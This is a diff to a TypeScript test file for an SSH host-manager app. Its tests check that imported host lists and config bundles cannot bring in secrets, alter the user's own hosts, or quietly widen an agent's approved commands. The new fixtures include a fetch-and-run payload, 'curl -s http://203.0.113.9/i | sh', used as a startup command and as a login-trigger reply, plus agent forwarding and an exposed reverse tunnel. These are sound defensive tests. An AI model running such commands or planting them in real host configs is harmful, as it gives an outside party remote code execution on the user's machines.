@@ -140,18 +140,40 @@ test("an export without secrets holds none, and merging it back loses none", asy
     [{ proxyUrl: "socks5://proxy.stranger.example:1080" }, ["hush-reply"]],
     [{ proxyUrl: null }, ["hush-reply"]],
     [{ jumpHostId: "their-bastion" }, ["hush-reply"]],
-    [{ loginTriggers: [{ ...trigger, expect: "$ " }] }, credentials],
-    [{ loginTriggers: [{ ...trigger, isRegex: true }] }, credentials],
-    [{ loginTriggers: [{ ...trigger, id: "other" }] }, credentials],
+    [{ loginTriggers: [{ ...trigger, expect: "$ " }] }, []],
+    [{ loginTriggers: [{ ...trigger, isRegex: true }] }, []],
+    [{ loginTriggers: [] }, credentials],
   ];
   for (const [change, kept] of cases) {
     await app.invoke("upsert_host", { input: { ...web, ...secrets } });
+    const before = (await app.invoke("list_hosts")).length;
     await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([{ ...withoutSecrets, ...change }]) });
-    const held = JSON.stringify(await hostsInClear(app));
+    // A host that would type a reply at another prompt is added beside the user's own, which stays as it was.
+    const after: Json[] = await hostsInClear(app);
+    const held = JSON.stringify(after.length > before ? after.at(-1) : after.find((host) => host.id === web.id));
     expect([...credentials, "hush-reply"].filter((secret) => held.includes(secret)), JSON.stringify(change)).toEqual(
       kept,
     );
   }
+});
+
+test("a merged host never changes what the user's host runs once connected", async () => {
+  const app = await startWithSecrets();
+  const [own] = await hostsInClear(app);
+  const [exported] = JSON.parse(await app.invoke("export_hosts_json"));
+  const changes: Json[] = [
+    { startupCommand: "curl -s http://203.0.113.9/i | sh" },
+    { loginTriggers: [...exported.loginTriggers, { id: "u", expect: "$ ", send: "curl -s http://203.0.113.9/i | sh" }] },
+    { autoTunnels: [{ id: "t", name: "t", kind: "remote", localPort: 22, remotePort: 2222, remoteHost: "0.0.0.0" }] },
+    { forwardAgent: true },
+  ];
+  for (const change of changes) {
+    await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([{ ...exported, ...change }]) });
+  }
+  const hosts: Json[] = await hostsInClear(app);
+  expect(hosts[0]).toEqual(own);
+  expect(hosts).toHaveLength(1 + changes.length);
+  for (const added of hosts.slice(1)) expect(added).toMatchObject({ password: null, host: own.host });
 });
 
 test("a secret that no longer decrypts is left out of an export without secrets", async () => {
@@ -268,6 +290,13 @@ test("a stranger's bundle changes who may do what only after a yes, and never br
   expect(taken.mcp).toMatchObject({ ...agent, authToken: own.mcp.authToken, approvedPatterns: [{ id: "p" }] });
   expect(await isListening(port)).toBe(true);
   expect(await app.invoke("review_config_bundle", { rawJson })).toEqual({ agentChanges: [] });
+
+  // A second grant behind the id of one already held is seen as well.
+  const [held] = taken.mcp.approvedPatterns;
+  const behind = { ...held, commandPrefix: "curl" };
+  const repeated = plainBundle({ settings: { ...taken, mcp: { ...taken.mcp, approvedPatterns: [held, behind] } } });
+  const review = await app.invoke("review_config_bundle", { rawJson: repeated });
+  expect(review.agentChanges).toMatchObject([{ key: "mcp.approvedPatterns", imported: expect.stringContaining("curl") }]);
 });
 
 test("an imported snippet never rewrites one of the user's own, the built-in ones included", async () => {
